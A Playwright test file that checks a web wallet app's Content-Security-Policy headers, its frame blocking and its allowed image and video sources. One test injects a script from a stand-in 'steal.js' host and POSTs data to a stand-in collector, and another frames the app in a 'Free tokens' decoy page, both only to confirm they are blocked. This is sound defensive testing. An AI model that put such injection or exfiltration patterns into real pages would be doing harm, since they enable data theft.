// The served app's security policy, read as the browser gets it, and seen at work: what it must stop
// is stopped, and what the app shows from servers still loads.
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { resolve } from 'node:path';
import { test, expect } from './fixtures.ts';
import { showCarousel } from './support/banners.ts';

/**
 * Returns one directive with its values, or undefined when the policy has none. The space after
 * the name keeps `script-src` from matching a longer name such as `script-src-elem`.
 */
const directive = (policy: string, name: string) => policy.split('; ').find((d) => d.startsWith(`${name} `));

test('the app is served with its policy as headers, and its page carries the same policy', async ({ page }) => {
  const response = (await page.goto('/'))!;
  const headers = response.headers();
  const policy = headers['content-security-policy']!;
  expect([headers['x-content-type-options'], headers['referrer-policy']]).toEqual(['nosniff', 'no-referrer']);
  // The devnet's deployment lives beside the app: its hosts are the app's own origin.
  expect([
    directive(policy, 'script-src'), directive(policy, 'connect-src'), directive(policy, 'img-src'),
    directive(policy, 'frame-src'), directive(policy, 'frame-ancestors'),
  ]).toEqual([
    "script-src 'self' 'wasm-unsafe-eval'", "connect-src 'self'", "img-src 'self' data: blob: https:",
    "frame-src 'self' https://www.youtube-nocookie.com", "frame-ancestors 'none'",
  ]);
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // Browsers ignore `frame-ancestors` in a meta element, so the page's copy leaves it out. Apart
  // from that the two texts must be equal, character for character.
  expect(meta).toBe(policy.replace("; frame-ancestors 'none'", ''));
  // The app's scripts come with the same headers.
  const script = await page.locator('script[type="module"]').getAttribute('src');
  const scriptHeaders = (await page.request.get(script!)).headers();
  expect([scriptHeaders['content-security-policy'], scriptHeaders['x-content-type-options']]).toEqual([policy, 'nosniff']);
});

test('an inline script, a foreign script and a foreign connection are refused', async ({ page }) => {
  // Were the policy open, these would answer: the script would run and the post would arrive.
  const arrived: string[] = [];
  // The routes stand in for hosts that would answer willingly, with an open CORS header on the
  // collector. A refusal can then come from the policy and not from a failed connection.
  await page.route('https://scripts.example/**', (route) => route.fulfill({ contentType: 'text/javascript', body: 'window.ran.push("foreign")' }));
  await page.route('https://collector.example/**', (route) => {
    arrived.push(route.request().url());
    return route.fulfill({ body: 'ok', headers: { 'Access-Control-Allow-Origin': '*' } });
  });
  await page.goto('/');
  // The app's first dialog shows that the page has loaded under its policy before the attempts
  // begin.
  await expect(page.getByRole('dialog').getByRole('button', { name: 'Accept' })).toBeVisible();

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { ran: string[]; refused: string[] };
    // Both lists must exist before the attempts: the scripts would push to `ran`, and the
    // violation listener pushes to `refused`.
    w.ran = [];
    w.refused = [];
    document.addEventListener('securitypolicyviolation', (e) => w.refused.push(`${e.effectiveDirective} ${e.blockedURI}`));
    const inline = document.createElement('script');
    inline.textContent = 'window.ran.push("inline")';
    document.head.append(inline);
    const foreign = document.createElement('script');
    // Both outcomes settle the promise, and the handlers are in place before `src` is set, so the
    // evaluation ends whether the script runs or not.
    const script = new Promise((settle) => { foreign.onload = () => settle('ran'); foreign.onerror = () => settle('refused'); });
    foreign.src = 'https://scripts.example/steal.js';
    document.head.append(foreign);
    // A blocked `fetch` rejects. Giving `then` both handlers turns either outcome into a word that
    // can be compared outside the page.
    const post = await fetch('https://collector.example/collect', { method: 'POST', body: 'words' }).then(() => 'sent', () => 'refused');
    return { script: await script, post };
  });
  expect(outcome).toEqual({ script: 'refused', post: 'refused' });
  // Each is refused twice: by the header's policy and by the page's own.
  await expect.poll(() => page.evaluate(() => (window as unknown as { refused: string[] }).refused.toSorted())).toEqual([
    'connect-src https://collector.example/collect', 'connect-src https://collector.example/collect',
    'script-src-elem https://scripts.example/steal.js', 'script-src-elem https://scripts.example/steal.js',
    'script-src-elem inline', 'script-src-elem inline',
  ]);
  // The violation events say that something was blocked; the empty lists here and below show that
  // neither script ran and no post reached the collector.
  expect(await page.evaluate(() => (window as unknown as { ran: string[] }).ran)).toEqual([]);
  expect(arrived).toEqual([]);
});

test('another site cannot frame the app', async ({ page, devnet }) => {
  // A site of its own on loopback (another origin, as 127.0.0.1 is to localhost) that puts the app in a frame.
  const site = createServer((_, res) => res.writeHead(200, { 'Content-Type': 'text/html' })
    .end(`<h1>Free tokens</h1><iframe title="wallet" src="${devnet.url}/"></iframe>`));
  // Port 0 lets the system choose a free port, which is known once the server listens. That is why
  // the address is read after this wait.
  await new Promise<void>((ok) => site.listen(0, '127.0.0.1', ok));
  try {
    const refusals: string[] = [];
    // The listener is set before the navigation, since the browser reports the refusal while the
    // framing page loads.
    page.on('console', (message) => { if (message.text().includes('frame-ancestors')) refusals.push(message.text().trim()); });
    const framer = `http://127.0.0.1:${(site.address() as AddressInfo).port}/`;
    await page.goto(framer);
    // The outer page itself must have loaded: a site that failed to answer would also show no app
    // in its frame.
    await expect(page.getByRole('heading', { name: 'Free tokens' })).toBeVisible();
    // The browser puts its error page where the app would have been.
    await expect.poll(() => page.frames().map((frame) => frame.url())).toEqual([framer, 'chrome-error://chromewebdata/']);
    await expect.poll(() => refusals).toEqual([`Framing '${devnet.url}/' violates the following Content Security Policy directive: "frame-ancestors 'none'". The request has been blocked.`]);
  } finally {
    site.close();
  }
});

test('a server\'s https banner picture and the video page still load', async ({ harness: page, harnessDevnet }) => {
  // A real picture from the app's assets, because the check further down needs one that decodes.
  const png = readFileSync(resolve(import.meta.dirname, '../public/assets/images/img/noImage.png'));
  await page.route('https://images.example/**', (route) => route.fulfill({ contentType: 'image/png', body: png }));
  await page.route('https://www.youtube-nocookie.com/embed/**', (route) => route.fulfill({ contentType: 'text/html', body: '<h1>Player</h1>' }));
  await showCarousel(page, harnessDevnet, [
    { url: 'https://images.example/spring.png', type: 'youtube', en: { youtubeID: 'dQw4w9WgXcQ', title: 'Launch day', desc: '' } },
  ]);
  const picture = page.getByRole('button', { name: 'Banner 1 of 1' }).locator('img');
  await expect(picture).toHaveAttribute('src', 'https://images.example/spring.png');
  // `complete` is also true for a picture that failed to load. A natural width above zero is what
  // shows that the bytes arrived and were decoded.
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);

  await page.getByRole('button', { name: 'Banner 1 of 1' }).click();
  // The heading comes from the routed video page, so finding it inside the frame shows that
  // `frame-src` let that host through.
  await expect(page.frameLocator('iframe[title="Launch day"]').getByRole('heading', { name: 'Player' })).toBeVisible();
});
